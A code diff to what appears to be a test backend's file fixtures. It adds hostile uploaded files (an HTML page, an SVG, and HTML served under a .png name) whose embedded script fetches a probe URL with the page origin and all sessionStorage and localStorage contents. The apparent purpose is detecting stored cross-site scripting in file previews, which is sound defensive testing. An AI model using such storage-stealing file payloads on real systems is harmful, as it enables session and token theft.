@@ -16,14 +16,55 @@ export const FILE_FIXTURES = {
   'sample.png': { contentType: 'image/png', bytes: Buffer.from(PNG_1X1, 'base64') },
 };
 
+/** Where a received file's script reports that it ran (recorded like every request). */
+export const RECEIVED_FILE_PROBE = '/probe/received-file';
+
+// Files whose content is a script that calls the probe when it runs, one
+// served as HTML under a picture's name: what a hostile uploader can leave in
+// a drive or on a task. The probe's place is filled in per reply.
+const PROBE = '__PROBE__';
+const probeScript = (name) =>
+  `fetch('${PROBE}?file=${name}&origin=' + encodeURIComponent(location.origin) + '&storage=' + ` +
+  `encodeURIComponent(JSON.stringify(Object.assign({}, sessionStorage, localStorage))), { mode: 'no-cors' });`;
+const HOSTILE_FIXTURES = {
+  'minutes.html': {
+    contentType: 'text/html',
+    text: `<!doctype html><p>纪要</p><script>${probeScript('html')}</script>`,
+  },
+  'diagram.svg': {
+    contentType: 'image/svg+xml',
+    text: `<svg xmlns="http://www.w3.org/2000/svg" width="10" height="10"><script>${probeScript('svg')}</script></svg>`,
+  },
+  'photo-page.png': {
+    contentType: 'text/html',
+    text: `<!doctype html><p>photo</p><script>${probeScript('png')}</script>`,
+  },
+};
+
+/** The hostile files by the name a user sees, with their fixture: for drives and task attachments. */
+export const RECEIVED_FILES = [
+  { name: '纪要.html', fixture: 'minutes.html' },
+  { name: '示意图.svg', fixture: 'diagram.svg' },
+  { name: '现场照片.png', fixture: 'photo-page.png' },
+];
+
+/** The reply with a hostile file ("minutes.html", "diagram.svg", "photo-page.png"), its probe on the answering backend. */
+export function hostileFileReply(headers, name) {
+  const { text, contentType } = HOSTILE_FIXTURES[name];
+  const body = Buffer.from(text.replaceAll(PROBE, `http://${headers.host}${RECEIVED_FILE_PROBE}`));
+  return { status: 200, body, contentType };
+}
+
 /** The absolute address of a fixture file on the backend that answers the request. */
 export function fileFixtureUrl(headers, name) {
   return `http://${headers.host}/files/${encodeURIComponent(name)}`;
 }
 
 export const fileRoutes = {
-  'GET /files/*': ({ path }) => {
-    const fixture = FILE_FIXTURES[decodeURIComponent(path.slice('/files/'.length))];
+  'GET /files/*': ({ path, headers }) => {
+    const name = decodeURIComponent(path.slice('/files/'.length));
+    if (HOSTILE_FIXTURES[name]) return hostileFileReply(headers, name);
+    const fixture = FILE_FIXTURES[name];
     if (!fixture) return { status: 404, body: 'not found' };
     return { status: 200, body: fixture.bytes, contentType: fixture.contentType };
   },
